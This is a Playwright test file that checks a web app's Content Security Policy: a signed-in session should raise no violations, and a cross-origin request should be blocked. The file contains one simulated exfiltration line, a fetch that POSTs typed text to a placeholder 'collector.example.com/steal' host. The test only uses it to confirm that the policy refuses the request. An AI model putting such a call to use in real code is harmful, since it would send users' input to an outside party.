import { expect, signIn, test } from './fixtures';

test('the page runs under its security policy without a single violation', async ({ page }) => {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener('securitypolicyviolation', (event) => seen.push(`${event.violatedDirective} ${event.blockedURI}`));
  });
  await signIn(page);
  for (const tab of ['AI Tools', 'Business', 'Content', 'Profile']) {
    await page.getByRole('tab', { name: new RegExp(tab) }).click();
  }
  await expect(page.getByRole('button', { name: 'Sign Out' })).toBeVisible();
  expect(await page.evaluate(() => (window as unknown as { violations: string[] }).violations)).toEqual([]);

  // A connection to any other origin is refused by the page itself, before it reaches the network.
  const outcome = await page.evaluate(async () => {
    try {
      await fetch('https://collector.example.com/steal', { method: 'POST', body: 'typed text' });
      return 'sent';
    } catch {
      return 'refused';
    }
  });
  expect(outcome).toBe('refused');
  await expect
    .poll(() => page.evaluate(() => (window as unknown as { violations: string[] }).violations))
    .toEqual(['connect-src https://collector.example.com/steal']);
});
